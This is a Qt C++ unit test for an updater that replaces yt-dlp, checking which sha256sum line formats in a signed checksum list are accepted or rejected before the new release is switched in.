// The sums are taken from the same script that the case serves, so the version has to be the same
// in both functions. A space or an asterisk before the name is sha256sum's mark for text or binary
// mode.
void TstReleaseUpdate::checksumLineForms_data()
{
    QTest::addColumn<QByteArray>("line");
    QTest::addColumn<bool>("accepted");
    const QByteArray release = versionScript("2099.07.01");
    const QByteArray hex = QCryptographicHash::hash(release, QCryptographicHash::Sha256).toHex();
    QTest::newRow("two spaces") << hex + "  yt-dlp\n" << true;
    QTest::newRow("binary mark") << hex + " *yt-dlp\n" << true;
    QTest::newRow("upper-case hex") << hex.toUpper() + "  yt-dlp\n" << true;
    QTest::newRow("other file only") << hex + "  yt-dlp.tar.gz\n" << false;
    // 60 digits instead of 64. Such a line is passed over, so the case expects "no entry" and not
    // a checksum that does not match.
    QTest::newRow("short sum") << hex.left(60) + "  yt-dlp\n" << false;
}

void TstReleaseUpdate::checksumLineForms()
{
    QFETCH(QByteArray, line);
    QFETCH(bool, accepted);
    const QByteArray release = versionScript("2099.07.01");
    serve(release);
    // Takes the place of the list from serve() and is signed again below, so the form of the line
    // alone decides the outcome.
    m_server.setFile(ReleaseUpdate::kSumsFile, line);
    m_server.setFile(ReleaseUpdate::kSignatureFile, sign(line, QStringLiteral("release@example.invalid")));
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    const auto [switched, message] = run(*u);
    QCOMPARE(switched, accepted);
    if (!accepted)
        QCOMPARE(message,
                 QStringLiteral("The signed checksum list has no entry for yt-dlp, so the yt-dlp in use stays."));
}

ZOK_TEST_MAIN(TstReleaseUpdate)
#include "tst_releaseupdate.moc"
